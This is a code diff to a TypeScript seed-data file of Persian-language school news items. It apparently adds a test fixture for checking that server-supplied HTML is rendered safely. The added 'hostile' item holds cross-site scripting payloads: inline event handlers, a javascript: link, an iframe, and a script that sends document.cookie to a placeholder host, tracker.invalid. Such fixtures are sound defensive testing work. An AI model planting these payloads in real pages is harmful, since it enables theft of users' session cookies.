@@ -380,7 +380,9 @@ export const news: SeedNews[] = [
     createdAt: '2025-06-01T09:30:00Z',
     content:
       '<p>ثبت نام دوره های <strong>تابستانی</strong> ریاضی، فارسی و علوم آغاز شد.</p>' +
-      '<p>برنامه کلاس ها در فایل پیوست آمده است. برای اطلاعات بیشتر <a href="https://www.bektolin.ir/summer">صفحه دوره ها</a> را ببینید.</p>',
+      '<p>برنامه کلاس ها در فایل پیوست آمده است. برای اطلاعات بیشتر <a href="https://www.bektolin.ir/summer">صفحه دوره ها</a> را ببینید.</p>' +
+      '<img src="/images/opt_news_class.png" alt="کلاس تابستانی" />' +
+      '<p>ظرفیت هر کلاس <b>محدود</b> است.</p>',
     files: [
       { type: 'image', name: 'opt_news_summer.png' },
       { type: 'video', name: 'summer-news.mp4' },
@@ -406,6 +408,20 @@ export const news: SeedNews[] = [
     createdAt: '2025-05-02T11:15:00Z',
     content:
       '<p>مسابقه نقاشی با موضوع <em>مدرسه من</em> برای دانش آموزان ابتدایی برگزار می شود.</p><p>به برگزیدگان جایزه اهدا خواهد شد.</p>',
+    files: [],
+  },
+  {
+    // Server text is data: the app must draw this without running or fetching any of it.
+    key: 'hostile',
+    title: 'نکته های ایمنی حساب کاربری',
+    image: 'opt_news_math.png',
+    createdAt: '2025-04-10T08:00:00Z',
+    content:
+      '<p onclick="alert(1)">رمز و کد ورود خود را به هیچ کس ندهید.</p>' +
+      '<script>window.hostileRan = true; fetch("https://tracker.invalid/steal?c=" + document.cookie);</script>' +
+      '<img src="missing-picture.png" onerror="alert(document.domain)" alt="تصویر" />' +
+      '<iframe src="https://tracker.invalid/frame"></iframe>' +
+      '<p>برای دیدن جزئیات <a href="javascript:alert(document.cookie)">اینجا بزنید</a>.</p>',
     files: [],
   },
 ];
